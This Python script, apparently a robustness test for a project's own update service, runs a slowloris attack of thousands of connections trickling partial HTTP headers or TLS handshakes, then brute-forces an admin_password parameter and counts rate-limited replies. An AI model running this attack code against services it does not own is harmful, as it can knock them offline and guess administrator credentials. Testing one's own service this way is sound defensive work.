#!/usr/bin/env python3
"""What a client that only means to hold the update service up can do to it (see
scripts/bench-service.sh): slowloris connections while a fresh client asks, then password
guesses from one address.

Usage: service-attacks.py BASE_URL [SLOWLORIS_CONNECTIONS]
"""
import selectors
import socket
import ssl
import sys
import threading
import time
from urllib.parse import urlsplit

base = urlsplit(sys.argv[1])
count = int(sys.argv[2]) if len(sys.argv) > 2 else 5000
tls = base.scheme == "https"
host, port = base.hostname, base.port
context = ssl.create_default_context()
context.check_hostname = False
context.verify_mode = ssl.CERT_NONE
head = b"GET /updates/versions?app_id=bench&platform=linux HTTP/1.1\r\nHost: x\r\nX-Slow: " + b"a" * 20000
if tls:  # the start of a TLS handshake record announcing 512 bytes, which never all come
    head = b"\x16\x03\x01\x02\x00\x01\x00\x01\xfc\x03\x03" + b"\x00" * 20000


def connect(timeout):
    s = socket.create_connection((host, port), timeout=timeout)
    return context.wrap_socket(s) if tls else s


def ask(target, timeout):
    """One request on a fresh connection: (status, seconds), status 0 when none came in time."""
    started = time.monotonic()
    try:
        with connect(timeout) as s:
            s.settimeout(max(0.01, timeout - (time.monotonic() - started)))
            s.sendall(b"GET " + target.encode() + b" HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n")
            reply = b""
            while b"\r\n\r\n" not in reply:
                got = s.recv(4096)
                if not got:
                    break
                reply += got
        return int(reply[9:12] or 0), time.monotonic() - started
    except (OSError, ValueError):
        return 0, time.monotonic() - started


def slowloris(stop, stats):
    """`count` connections each sending a byte of a head (of a TLS handshake over HTTPS) every
    3 s, reopened when the service closes them."""
    sel = selectors.DefaultSelector()
    conns = {}

    def open_one():
        s = socket.socket()
        s.setblocking(False)
        s.connect_ex((host, port))
        conns[s] = 0
        stats["opened"] += 1

    for _ in range(count):
        open_one()
    while not stop.is_set():
        round_started = time.monotonic()
        for s in list(conns):
            try:
                at = conns[s]
                if s.send(head[at:at + 1]) != 1:
                    raise OSError
                conns[s] = at + 1
            except OSError:
                s.close()
                del conns[s]
                stats["closed"] += 1
                open_one()
        stop.wait(max(0.0, 3 - (time.monotonic() - round_started)))
    for s in conns:
        s.close()


stop = threading.Event()
stats = {"opened": 0, "closed": 0}
attacker = threading.Thread(target=slowloris, args=(stop, stats))
attacker.start()
time.sleep(10)  # every connection open and dribbling
answered = 0
times = []
for _ in range(20):
    status, took = ask("/updates/versions?app_id=bench&platform=linux", 1.0)
    times.append(took)
    if status == 200 and took <= 1.0:
        answered += 1
    time.sleep(2)
stop.set()
attacker.join()
times.sort()
print(f"slowloris ({count} connections, {'HTTPS' if tls else 'HTTP'}): a fresh client answered within 1 s "
      f"{answered} of 20 times (median {times[10] * 1000:.0f} ms); attacker connections opened "
      f"{stats['opened']}, closed by the service {stats['closed']}")

# Guesses on kept-alive connections, as fast as the service answers, for at most 60 s.
verdicts = limited = other = 0
started = time.monotonic()
guesses = 0
s = connect(10)
while guesses < 10000 and time.monotonic() - started < 60:
    target = f"/updates/check?app_id=bench&platform=linux&channel=beta&current_version=0&admin_password=guess{guesses}"
    try:
        s.sendall(b"GET " + target.encode() + b" HTTP/1.1\r\nHost: x\r\n\r\n")
        reply = b""
        while b"}" not in reply:
            got = s.recv(4096)
            if not got:
                raise OSError
            reply += got
    except OSError:
        s.close()
        s = connect(10)
        continue
    guesses += 1
    if b"invalid_admin_password" in reply:
        verdicts += 1
    elif reply[9:12] == b"429":
        limited += 1
    else:
        other += 1
s.close()
print(f"password guesses: {guesses} in {time.monotonic() - started:.1f} s, {verdicts} verdicts, {limited} answered 429, "
      f"{other} other")
